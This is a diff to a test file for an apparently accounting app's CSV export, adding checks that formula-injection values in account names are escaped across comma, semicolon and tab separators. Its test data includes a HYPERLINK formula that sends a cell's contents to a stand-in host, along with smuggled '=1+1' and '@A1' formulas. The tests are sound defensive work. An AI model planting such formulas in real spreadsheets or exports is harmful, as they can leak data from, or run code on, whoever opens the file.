@@ -49,6 +49,14 @@ test('an account whose name is a formula stays a text in a spreadsheet', () => {
   post(db, '2025-05-03', ['6600', '1000'], 20_000)
   change(db, `UPDATE accounts SET name = '=HYPERLINK("https://example.com/?" & D2)' WHERE code = '6600'`)
   expect(csv()).toContain(`\r\n6600,"'=HYPERLINK(""https://example.com/?"" & D2)",Expense,200.00,,200.00\r\n`)
+  // Where commas separate decimals, cells are separated by semicolons or tabs.
+  change(db, "UPDATE accounts SET name = 'Rent;=1+1;x' || CHAR(9) || '@A1; and so on' WHERE code = '6600'")
+  expect(
+    csv()
+      .split(/[,;\t\r\n]/)
+      .filter((cell) => /^\s*[=+@]/.test(cell)),
+  ).toEqual([])
+  expect(csv()).toContain("Rent;'=1+1;x\t'@A1; and so on")
 })
 
 const retainedIn = (year: number) =>
